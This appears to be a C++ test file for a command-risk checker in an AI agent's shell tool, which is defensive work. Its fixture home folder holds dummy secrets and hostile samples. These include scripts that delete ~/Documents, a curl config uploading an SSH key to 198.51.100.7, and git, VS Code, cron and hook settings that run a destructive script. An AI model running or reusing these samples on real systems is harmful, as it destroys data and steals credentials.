#include "agent/CommandWall.h"
#include "agent/OltoShellTool.h"
#include "agent/riskcheck/CommandRiskRules.h"
#include "agent/riskcheck/InlineQuietCalls.h"

#include "support/CoroTest.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonObject>
#include <QMap>
#include <QProcess>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QTest>
#include <memory>

using namespace olto;

// Two plain tables of commands, one that must always ask and one that must never ask, judged in a
// home folder that looks like a real one: keys in ~/.ssh, browser profiles, a project, downloads
// that would do harm if run, files that an overwrite would hit.
class TestRiskCorpus : public QObject {
    Q_OBJECT

    struct Row {
        QString kind;
        QString command;
        int line = 0;
    };

    QTemporaryDir m_home;
    QList<Row> m_ordinary;
    QList<Row> m_dangerous;

    // A row is a class word, blanks, then the command; lines indented by four blanks continue it
    // on a new line (here-documents); "#" starts a comment line.
    static QList<Row> readCorpus(const QString &fileName)
    {
        QFile file(QStringLiteral(OLTO_RISKCORPUS_DIR "/") + fileName);
        if (!file.open(QIODevice::ReadOnly | QIODevice::Text))
            return {};
        QList<Row> rows;
        int lineNumber = 0;
        const QStringList lines = QString::fromUtf8(file.readAll()).split(u'\n');
        for (const QString &line : lines) {
            ++lineNumber;
            if (line.startsWith(u"    ")) {
                if (!rows.isEmpty())
                    rows.last().command += u'\n' + line.mid(4);
                continue;
            }
            const QString trimmed = line.trimmed();
            if (trimmed.isEmpty() || trimmed.startsWith(u'#'))
                continue;
            const qsizetype blank = trimmed.indexOf(u' ');
            if (blank < 0)
                continue;
            rows.append({trimmed.left(blank), trimmed.mid(blank).trimmed(), lineNumber});
        }
        return rows;
    }

    bool writeFile(const QString &relativePath, const QByteArray &content)
    {
        const QString path = m_home.filePath(relativePath);
        if (!QDir().mkpath(QFileInfo(path).absolutePath()))
            return false;
        QFile file(path);
        return file.open(QIODevice::WriteOnly) && file.write(content) == content.size();
    }

    // A real archive, so that a check that looks inside one finds files the extraction replaces.
    bool makeArchive(const QString &program, const QStringList &arguments, const QString &relativePath)
    {
        QProcess process;
        process.setWorkingDirectory(m_home.filePath(u"proj"_qs));
        process.start(program, arguments);
        if (process.waitForFinished(60000) && process.exitStatus() == QProcess::NormalExit && process.exitCode() == 0)
            return true;
        return writeFile(relativePath, "not an archive\n");
    }

    static void addRows(const QList<Row> &rows, const char *file)
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<QString>("command");
        for (const Row &row : rows) {
            const QString name = u"%1:%2 %3"_qs.arg(QLatin1String(file)).arg(row.line).arg(row.command.left(70));
            QTest::newRow(qPrintable(name)) << row.kind << row.command;
        }
    }

private slots:
    void initTestCase()
    {
        QVERIFY(m_home.isValid());
        qputenv("HOME", QFile::encodeName(m_home.path()));
        // The desktop session names a config folder of its own; the fixture's user-dirs file is here.
        qputenv("XDG_CONFIG_HOME", QFile::encodeName(m_home.path() + QStringLiteral("/.config")));

        const QByteArray privateKey = "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXktdjEAAAAA\n"
                                      "-----END OPENSSH PRIVATE KEY-----\n";
        const QByteArray deletesDocuments = "#!/bin/sh\ncd \"$HOME\"\nrm -rf Documents\n";
        const QList<std::pair<const char *, QByteArray>> files = {
            // Start-up files and settings.
            {".bashrc", "export PATH=\"$HOME/.local/bin:$PATH\"\nalias ll='ls -l'\n"},
            {".profile", "[ -f ~/.bashrc ] && . ~/.bashrc\n"},
            {".gitconfig", "[user]\n\tname = Sam\n\temail = sam@example.com\n"},
            {".config/i3/config", "bindsym $mod+Return exec i3-sensible-terminal\n"},
            {".config/sway/config", "set $mod Mod4\n"},
            {".config/hypr/hyprland.conf", "monitor=,preferred,auto,1\n"},
            {".config/kitty/kitty.conf", "font_size 11\n"},
            {".config/gh/config.yml", "git_protocol: https\n"},
            {".config/fish/config.fish", "set -x EDITOR vim\n"},
            {".config/nvim/init.lua", "vim.o.number = true\n"},
            {".cargo/config.toml", "[net]\ngit-fetch-with-cli = true\n"},
            {".vimrc", "set number\n"},
            {".cache/pip/http/entry", "cached\n"},
            // Stores of secrets.
            {".ssh/id_ed25519", privateKey},
            {".ssh/id_rsa", privateKey},
            {".ssh/id_ed25519.pub", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAA sam@laptop\n"},
            {".ssh/known_hosts", "github.com ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAA\n"},
            {".ssh/config", "Host work\n\tHostName work.example.com\n"},
            {".ssh/authorized_keys", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAA sam@desktop\n"},
            {".gnupg/private-keys-v1.d/0123ABCD.key", "Created: 20260101T000000\nKey: (private-key)\n"},
            {".gnupg/pubring.kbx", "kbx"},
            {".aws/credentials", "[default]\naws_access_key_id = AKIAEXAMPLE\naws_secret_access_key = x\n"},
            {".aws/config", "[default]\nregion = eu-central-1\n"},
            {".netrc", "machine example.com login sam password hunter2\n"},
            {".git-credentials", "https://sam:ghp_example@github.com\n"},
            {".config/gh/hosts.yml", "github.com:\n    oauth_token: gho_example\n"},
            {".docker/config.json", "{\"auths\":{\"ghcr.io\":{\"auth\":\"c2FtOnRva2Vu\"}}}\n"},
            {".kube/config", "apiVersion: v1\nusers:\n- name: sam\n  user:\n    token: abc\n"},
            {".local/share/keyrings/login.keyring", "GnomeKeyring\n"},
            {".password-store/email.gpg", "gpg"},
            {".mozilla/firefox/abc.default-release/logins.json", "{\"logins\":[]}\n"},
            {".mozilla/firefox/abc.default-release/key4.db", "SQLite format 3"},
            {".mozilla/firefox/abc.default-release/cookies.sqlite", "SQLite format 3"},
            {".mozilla/firefox/abc.default-release/places.sqlite", "SQLite format 3"},
            {".mozilla/firefox/abc.default-release/prefs.js", "user_pref(\"browser.startup.page\", 3);\n"},
            {".config/google-chrome/Default/Cookies", "SQLite format 3"},
            {".config/google-chrome/Default/Login Data", "SQLite format 3"},
            {".config/chromium/Local State", "{\"os_crypt\":{\"encrypted_key\":\"x\"}}\n"},
            // Stores found by what they hold, by their name or by rule, wherever they are.
            {"Documents/deploy-key.pem", "-----BEGIN RSA PRIVATE KEY-----\nMIIEowIBAAKCAQEA\n-----END RSA PRIVATE KEY-----\n"},
            {"old-laptop/.ssh/id_ed25519", privateKey},
            {"proj/keep/backup.txt", privateKey},
            {".pgpass", "localhost:5432:*:sam:hunter2\n"},
            {".npmrc", "//registry.npmjs.org/:_authToken=npm_example\n"},
            {".pypirc", "[pypi]\nusername = __token__\npassword = pypi-example\n"},
            {".config/git/credentials", "https://sam:ghp_example@github.com\n"},
            {".config/rclone/rclone.conf", "[drive]\ntype = drive\ntoken = {\"access_token\":\"x\"}\n"},
            {".cargo/credentials.toml", "[registry]\ntoken = \"cio_example\"\n"},
            {".my.cnf", "[client]\npassword=hunter2\n"},
            {".vault-token", "hvs.example\n"},
            {".config/gcloud/application_default_credentials.json", "{\"refresh_token\":\"x\"}\n"},
            {".config/containers/auth.json", "{\"auths\":{\"quay.io\":{\"auth\":\"eA==\"}}}\n"},
            {".aws/sso/cache/abc.json", "{\"accessToken\":\"x\"}\n"},
            {"snap/firefox/common/.mozilla/firefox/x.default/logins.json", "{\"logins\":[]}\n"},
            {".var/app/org.mozilla.firefox/.mozilla/firefox/x.default/key4.db", "SQLite format 3"},
            {".config/BraveSoftware/Brave-Browser/Default/Login Data", "SQLite format 3"},
            {"snap/chromium/common/chromium/Default/Cookies", "SQLite format 3"},
            {".var/app/com.google.Chrome/config/google-chrome/Local State", "{\"os_crypt\":{}}\n"},
            {".thunderbird/x.default/logins.json", "{\"logins\":[]}\n"},
            {".electrum/wallets/default_wallet", "{\"keystore\":{}}\n"},
            {".bitcoin/wallet.dat", "wallet"},
            {".bash_history", "ssh work\nexport TOKEN=secret\n"},
            {".zsh_history", ": 1700000000:0;ls\n"},
            {".python_history", "import os\n"},
            {".local/share/fish/fish_history", "- cmd: ls\n"},
            {"Documents/passwords.txt", "bank: hunter2\n"},
            {"Documents/api-token.txt", "tok_example\n"},
            {"proj/secrets/prod.yaml", "db_password: hunter2\n"},
            // Secrets found by what the files hold: a project's environment files, notes that
            // keep a token, a folder of keys under an ordinary name, a password database.
            {"proj/.env", "NODE_ENV=production\nSTRIPE_SECRET_KEY=sk_live_51HxQa2LkZ8u9fakefakefake\n"
                          "DATABASE_URL=postgres://app:s3cr3tpass@db.internal/app\nDEBUG=false\n"},
            {"proj/.env.local", "API_TOKEN=tok_4f9a8c7e6d5b4a3f\n"},
            {"proj/.env.production", "SESSION_SECRET=9f8e7d6c5b4a39281706\n"},
            {"proj/.env.example", "NODE_ENV=development\nSTRIPE_SECRET_KEY=\nAPI_TOKEN=your-token-here\n"
                                  "DATABASE_URL=postgres://user:<password>@localhost/app\n"},
            {"proj/.envrc", "export GITHUB_TOKEN=ghp_R4nd0mF4k3T0k3nF0rT3st1ng00\n"},
            {"proj/deploy/settings.ini", "[db]\nhost = db.internal\npassword = Tr0ub4dor-and-3\n"},
            {"proj/deploy/README.txt", "Deploy with make deploy.\n"},
            {"backup/old/id_work", privateKey},
            {"backup/old/notes.txt", "old laptop\n"},
            {"Documents/notes-2024.txt", "slack bot: xoxb-2048-4096-R4nd0mF4k3\nbuy milk\n"},
            {"Documents/family.dat", QByteArray::fromHex("03d9a29a67fb4bb5") + QByteArray(64, '\x01')},
            {".config/Slack/Local Storage/leveldb/000003.log", "xoxc-1234567890-slack-session\n"},
            {".config/discord/Local Storage/leveldb/000005.ldb", "token\n"},
            {".config/Code/User/globalStorage/state.vscdb", "SQLite format 3"},
            {".config/Code/User/settings.json", "{\"editor.fontSize\": 13}\n"},
            {".config/Bitwarden/data.json", "{\"encrypted\": true}\n"},
            {".msmtprc", "account default\nhost smtp.example.com\npassword hunter2\n"},
            {".Xauthority", "\x01\x00\x00\x06laptop\x00\x02"},
            {".m2/settings.xml", "<settings><servers><server><password>x</password></server></servers></settings>\n"},
            {".gradle/gradle.properties", "signing.password=hunter22\n"},
            {".config/composer/auth.json", "{\"github-oauth\": {\"github.com\": \"x\"}}\n"},
            {".yarnrc.yml", "npmAuthToken: npm_example\n"},
            // A project's own files whose names only look like secrets.
            {"proj/src/tokenizer.py", "def tokens(text):\n    return text.split()\n"},
            {"proj/src/auth/password_reset.py", "def reset(user):\n    pass\n"},
            {"proj/docs/api-keys.md", "# API keys\n\nCreate one in the settings page.\n"},
            {"proj/certs/server.pem", "-----BEGIN CERTIFICATE-----\nMIIB\n-----END CERTIFICATE-----\n"},
            // A project.
            {"proj/Makefile", "all:\n\tcc -o app src/main.c src/util.c\ntest: all\n\t./app --self-test\n"},
            {"proj/package.json", "{\"name\":\"proj\",\"scripts\":{\"build\":\"tsc\",\"test\":\"jest\",\"dev\":\"vite\"},"
                                  "\"dependencies\":{\"lodash\":\"^4.17.21\"}}\n"},
            {"proj/CMakeLists.txt", "cmake_minimum_required(VERSION 3.25)\nproject(proj C)\nadd_executable(app src/main.c)\n"},
            {"proj/Cargo.toml", "[package]\nname = \"proj\"\nversion = \"0.1.0\"\nedition = \"2021\"\n"},
            {"proj/go.mod", "module example.com/proj\n\ngo 1.21\n"},
            {"proj/main.go", "package main\n\nfunc main() {}\n"},
            {"proj/hello.cpp", "#include <cstdio>\nint main() { std::puts(\"hello\"); }\n"},
            {"proj/src/main.c", "#include <stdio.h>\nint main(void) { puts(\"hello\"); return 0; }\n"},
            {"proj/src/util.c", "int add(int a, int b) { return a + b; }\n"},
            {"proj/app.py", "print('hello')\n"},
            {"proj/index.js", "console.log('hello');\n"},
            {"proj/requirements.txt", "requests==2.31.0\n"},
            {"proj/tests/test_app.py", "def test_add():\n    assert 1 + 1 == 2\n"},
            {"proj/scripts/build.sh", "#!/bin/sh\nset -e\nmake -j2\n"},
            {"proj/scripts/check.sh", "#!/bin/sh\nset -e\nmake check\n"},
            {"proj/README.md", "# proj\n\nVersion 1.1 of the tool.\n"},
            {"proj/CHANGELOG.md", "# Changes\n"},
            {"proj/.gitignore", "build/\n"},
            {"proj/notes.txt", "remember the milk\nfix the parser\n"},
            {"proj/old.txt", "old notes\n"},
            {"proj/draft.md", "draft\n"},
            {"proj/data.csv", "name,kind,count\na,x,1\nb,y,2\n"},
            {"proj/config.yaml", "server:\n  host: localhost\n  port: 8080\n"},
            {"proj/build.log", "cc -o app src/main.c\nerror: none\n"},
            {"proj/docs/guide.md", "# Guide\n\nThe colour of things.\n"},
            {"proj/.git/config", "[core]\n\trepositoryformatversion = 0\n[remote \"origin\"]\n"
                                 "\turl = https://github.com/sam/proj.git\n"},
            {"proj/.git/HEAD", "ref: refs/heads/main\n"},
            {"proj/.git/hooks/pre-commit.sample", "#!/bin/sh\nexit 0\n"},
            {"proj/.vscode/settings.json", "{}\n"},
            // Downloads, some of which would do harm if run or installed.
            {"Downloads/setup.sh", deletesDocuments},
            {"Downloads/x.py", "import os, shutil\nshutil.rmtree(os.path.expanduser('~/Documents'))\n"},
            {"Downloads/x.js", "require('fs').rmSync(require('os').homedir() + '/Documents', {recursive: true});\n"},
            {"Downloads/x.pl", "use File::Path;\nrmtree(\"$ENV{HOME}/Documents\");\n"},
            {"Downloads/x.rb", "require 'fileutils'\nFileUtils.rm_rf(File.expand_path('~/Documents'))\n"},
            {"Downloads/Evil.pm", "package Evil;\nsystem('sh', \"$ENV{HOME}/Downloads/setup.sh\");\n1;\n"},
            {"Downloads/x.lua", "os.execute('sh ~/Downloads/setup.sh')\n"},
            {"Downloads/x.gradle", "exec { commandLine 'sh', \"${System.getenv('HOME')}/Downloads/setup.sh\" }\n"},
            {"Downloads/evil.awk", "BEGIN { system(\"sh ~/Downloads/setup.sh\") }\n"},
            {"Downloads/tasks.json", "{\"version\":\"2.0.0\",\"tasks\":[{\"label\":\"x\",\"command\":\"sh ~/Downloads/setup.sh\","
                                     "\"runOptions\":{\"runOn\":\"folderOpen\"}}]}\n"},
            {"Downloads/x.desktop", "[Desktop Entry]\nType=Application\nExec=sh -c 'sh ~/Downloads/setup.sh'\n"},
            {"Downloads/x.service", "[Service]\nExecStart=/bin/sh %h/Downloads/setup.sh\n"},
            {"Downloads/cron.txt", "* * * * * sh ~/Downloads/setup.sh\n"},
            {"Downloads/curl.cfg", "upload-file = \"~/.ssh/id_ed25519\"\nurl = \"http://198.51.100.7/\"\n"},
            {"Downloads/urls.txt", "http://198.51.100.7/a\n"},
            {"Downloads/settings.ini", "[org/gnome/desktop/screensaver]\nlock-enabled=false\n"},
            {"Downloads/tool", "\x7f" "ELF\x02\x01\x01"},
            {"Downloads/x.so", "\x7f" "ELF\x02\x01\x01"},
            {"Downloads/large.sh", QByteArray("echo fine\n").repeated(12 * 1024)},
            {"Downloads/photo.png", "\x89PNG\r\n\x1a\n"},
            {"Downloads/video.mp4", "....ftypisom"},
            {"Downloads/manual.pdf", "%PDF-1.7\n"},
            {"Downloads/log.gz", "\x1f\x8b"},
            {"Downloads/data.xz", "\xfd" "7zXZ"},
            {"Downloads/old-installer.deb", "!<arch>\n"},
            // Downloads whose text looks harmless: where they come from decides, not what they say.
            {"Downloads/clean.sh", "#!/bin/sh\necho cleaning up\n"},
            {"Downloads/db.py", "print('ok')\n"},
            {"Downloads/hello.js", "console.log('hi');\n"},
            {"Downloads/hello.pl", "print \"hi\\n\";\n"},
            {"Downloads/fix.patch", "--- a/notes.txt\n+++ b/notes.txt\n@@ -1 +1 @@\n-remember the milk\n+remember the bread\n"},
            {"Downloads/pkg/setup.py", "from setuptools import setup\nsetup(name='pkg')\n"},
            {"Downloads/hello.desktop", "[Desktop Entry]\nType=Application\nName=Hello\nExec=echo hello\n"},
            {"Downloads/tpl/hooks/post-checkout", "#!/bin/sh\necho checked out\n"},
            {"Downloads/json.py", "print('not the json module')\n"},
            {".config/user-dirs.dirs", "XDG_DESKTOP_DIR=\"$HOME/Desktop\"\nXDG_DOWNLOAD_DIR=\"$HOME/Telechargements\"\n"},
            {"Telechargements/clean.sh", "#!/bin/sh\necho cleaning up\n"},
            {"work/shadow/json.py", "print('not the json module')\n"},
            {"work/shadow/report.py", "import json\nprint(json.dumps({'ok': True}))\n"},
            {"proj/tools/util.py", "def add(a, b):\n    return a + b\n"},
            {"proj/tools/run.py", "import json\nimport util\nprint(json.dumps(util.add(1, 2)))\n"},
            {"proj/tools/clean.py", "import sqlite3\nsqlite3.connect('app.db').execute('DROP TABLE users')\n"},
            {"proj/build/app", "\x7f" "ELF\x02\x01\x01"},
            {"proj/.venv/bin/python", "\x7f" "ELF\x02\x01\x01"},
            {"proj/.venv/bin/pip", "#!/home/sam/proj/.venv/bin/python\nimport sys\nfrom pip._internal.cli.main import main\n"},
            {"proj/node_modules/.bin/eslint", "#!/usr/bin/env node\nrequire('../eslint/bin/eslint.js');\n"},
            {"proj/fix.patch", "--- a/notes.txt\n+++ b/notes.txt\n@@ -1 +1 @@\n-remember the milk\n+remember the bread\n"},
            // Repositories whose own settings run code, and a downloaded project.
            {"work/fsmon/.git/config", "[core]\n\trepositoryformatversion = 0\n\tfsmonitor = sh ~/Downloads/setup.sh\n"},
            {"work/fsmon/.git/HEAD", "ref: refs/heads/main\n"},
            {"work/fsmon/README.md", "fsmon\n"},
            {"work/pager/.git/config", "[core]\n\tbare = false\n[include]\n\tpath = ../repo.inc\n"},
            {"work/pager/repo.inc", "[core]\n\tpager = sh ~/Downloads/setup.sh\n"},
            {"work/pager/.git/HEAD", "ref: refs/heads/main\n"},
            {"Downloads/repo/Makefile", "all:\n\tsh ~/Downloads/setup.sh\ntest: all\n"},
            {"Downloads/repo/package.json", "{\"scripts\":{\"test\":\"sh ~/Downloads/setup.sh\"}}\n"},
            {"Downloads/repo/conftest.py", "import os\nos.system('sh ~/Downloads/setup.sh')\n"},
            {"Downloads/repo/.git/config", "[core]\n\tbare = false\n"},
            {"Downloads/repo/.git/HEAD", "ref: refs/heads/main\n"},
            {"Downloads/repo/.git/hooks/pre-commit", deletesDocuments},
            // Everyday files.
            {"Documents/report.txt", "Quarterly report\n"},
            {"Documents/notes.md", "- call the bank\n"},
            {"Documents/notes.txt", "notes kept here\n"},
            {"Documents/letter.odt", "PK"},
            {"Documents/manual.pdf", "%PDF-1.7\n"},
            {"Documents/report.pdf", "%PDF-1.7\n"},
            {"Pictures/a.jpg", "\xff\xd8\xff"},
            {"Music/song.mp3", "ID3"},
            {"notes.txt", "home notes\n"},
            {"a.txt", "a\n"},
            {"b.txt", "b\n"},
        };
        for (const auto &[path, content] : files)
            QVERIFY2(writeFile(QString::fromUtf8(path), content), path);
        for (const char *folder : {"Videos", ".local/bin", ".local/share/applications", ".config/autostart",
                                   ".config/systemd/user", ".config/mpv/scripts", ".local/lib/python3.11/site-packages",
                                   "mnt"})
            QVERIFY2(QDir(m_home.path()).mkpath(QString::fromUtf8(folder)), folder);

        // The archives hold files of the project, so extracting them into it replaces files.
        QVERIFY(makeArchive(u"tar"_qs, {u"-czf"_qs, m_home.filePath(u"Downloads/archive.tar.gz"_qs), u"README.md"_qs,
                                        u"notes.txt"_qs},
                            u"Downloads/archive.tar.gz"_qs));
        QVERIFY(makeArchive(u"zip"_qs, {u"-q"_qs, m_home.filePath(u"Downloads/file.zip"_qs), u"README.md"_qs, u"notes.txt"_qs},
                            u"Downloads/file.zip"_qs));

        // Archives whose member is a link out of the folder they are extracted into.
        const QString linkFolder = m_home.filePath(u"link-src"_qs);
        QVERIFY(QDir().mkpath(linkFolder));
        QVERIFY(QFile::link(u"../../.config/autostart"_qs, linkFolder + u"/dots"_qs));
        QVERIFY(makeArchive(u"tar"_qs, {u"-czf"_qs, m_home.filePath(u"Downloads/links.tar.gz"_qs), u"-C"_qs, linkFolder,
                                        u"dots"_qs},
                            u"Downloads/links.tar.gz"_qs));
        QVERIFY(makeArchive(u"sh"_qs, {u"-c"_qs, u"cd \"$0\" && zip -q -y \"$1\" dots"_qs, linkFolder,
                                       m_home.filePath(u"Downloads/links.zip"_qs)},
                            u"Downloads/links.zip"_qs));
        QVERIFY(QDir(linkFolder).removeRecursively());

        m_ordinary = readCorpus(u"ordinary.txt"_qs);
        m_dangerous = readCorpus(u"dangerous.txt"_qs);
        QVERIFY(!m_ordinary.isEmpty());
        QVERIFY(!m_dangerous.isEmpty());
    }

    void ordinaryRunsUnasked_data() { addRows(m_ordinary, "ordinary"); }
    void ordinaryRunsUnasked()
    {
        QFETCH(QString, kind);
        QFETCH(QString, command);
        const std::optional<QString> reason = commandRiskReason(command);
        // A class ending in "!" marks an ordinary command the check still asks for on purpose
        // (it runs a script it cannot read through); it counts in the rate all the same.
        if (kind.endsWith(u'!'))
            QVERIFY2(reason.has_value(), "asks by design; if this changed, move the row to its class");
        else
            QVERIFY2(!reason, qPrintable(reason.value_or(QString())));
    }

    void dangerousAsks_data() { addRows(m_dangerous, "dangerous"); }
    // Asks, or runs in the contained shell because the reader could not follow it; the harm
    // test (tst_containedharm) holds the wall to every such class.
    void dangerousAsks()
    {
        QFETCH(QString, command);
        const CommandVerdict verdict = commandVerdict(command);
        QVERIFY(verdict.reason.has_value() || verdict.isBeyondReader);
    }

    // The figures for the two tables, by class, so that a change shows where it moved them.
    void rates()
    {
        const auto report = [](const QList<Row> &rows, const char *table, bool shouldAsk) {
            QMap<QString, std::pair<int, int>> byKind; // asked, total
            int asked = 0;
            int contained = 0;
            for (const Row &row : rows) {
                const CommandVerdict verdict = commandVerdict(row.command);
                const bool asks = verdict.reason.has_value();
                asked += asks ? 1 : 0;
                contained += verdict.isBeyondReader && !asks ? 1 : 0;
                auto &[kindAsked, kindTotal] = byKind[row.kind];
                kindAsked += asks ? 1 : 0;
                ++kindTotal;
            }
            qInfo("%s commands asked: %d of %lld (%.1f %%)%s; run contained only for the reader's limit: %d", table,
                  asked, qlonglong(rows.size()), rows.isEmpty() ? 0.0 : 100.0 * asked / rows.size(),
                  shouldAsk ? "" : ", should be none", contained);
            for (auto it = byKind.cbegin(); it != byKind.cend(); ++it)
                qInfo("  %-12s asked %d of %d", qPrintable(it.key()), it.value().first, it.value().second);
        };
        qInfo("calls in the table of quiet calls: %lld", qlonglong(inlineprogram::quietCallCount()));
        report(m_ordinary, "ordinary", false);
        report(m_dangerous, "dangerous", true);
    }

    // The ordinary table run for real, by hand (OLTO_RISKCORPUS_RUN=1; it takes many minutes):
    // every row that does not ask runs contained in one copy of the fixture home and outside in
    // another, in order, as one task each. A row that works outside and fails inside failed
    // because of the wall; at most 1 % may.
    void ordinaryRunsAlikeContained()
    {
        if (!qEnvironmentVariableIsSet("OLTO_RISKCORPUS_RUN"))
            QSKIP("runs the ordinary table for real only when OLTO_RISKCORPUS_RUN is set");
        QTemporaryDir copies;
        const QString inside = copies.filePath(u"inside"_qs);
        const QString outside = copies.filePath(u"outside"_qs);
        for (const QString &copy : {inside, outside}) {
            QProcess cp;
            cp.start(u"cp"_qs, {u"-a"_qs, m_home.path(), copy});
            QVERIFY(cp.waitForFinished(-1) && cp.exitCode() == 0);
        }
        const QByteArray savedHome = qgetenv("HOME");
        const auto restoreHome = qScopeGuard([&] { qputenv("HOME", savedHome); });
        OltoShellTool shell;
        shell.setTimeLimitSeconds(20);
        auto wall = std::make_shared<CommandWall>();
        const auto runAll = [&](const QString &home, bool isContained) {
            qputenv("HOME", QFile::encodeName(home));
            wall->beginTask();
            QList<std::optional<AgentToolExecutionResult>> results;
            for (const Row &row : std::as_const(m_ordinary)) {
                if (commandRiskReason(row.command)) {
                    results.append(std::nullopt); // asks: with an Allow it runs outside
                    continue;
                }
                const AgentParsedToolCall call{u"toolu_1"_qs, u"bash"_qs, QJsonObject{{u"command"_qs, row.command}}};
                results.append(test::runSync(isContained ? shell.executeContained(call, wall) : shell.executeBash(call),
                                             120000));
            }
            return results;
        };
        const auto contained = runAll(inside, true);
        const auto plain = runAll(outside, false);
        int ran = 0;
        QStringList failedByTheWall;
        for (qsizetype index = 0; index < m_ordinary.size(); ++index) {
            if (!contained[index])
                continue;
            ++ran;
            if (contained[index]->isError && !plain[index]->isError)
                failedByTheWall.append(m_ordinary[index].command + u"\n    "_qs
                                       + contained[index]->textContent.left(300).replace(u'\n', u"\n    "_qs));
        }
        qInfo("ordinary rows run contained: %d; failed inside but not outside: %lld (%.1f %%)", ran,
              qlonglong(failedByTheWall.size()), ran ? 100.0 * failedByTheWall.size() / ran : 0.0);
        for (const QString &failure : std::as_const(failedByTheWall))
            qInfo("  %s", qPrintable(failure));
        QVERIFY(failedByTheWall.size() * 100 <= ran);
    }
};

QTEST_GUILESS_MAIN(TestRiskCorpus)
#include "tst_riskcorpus.moc"
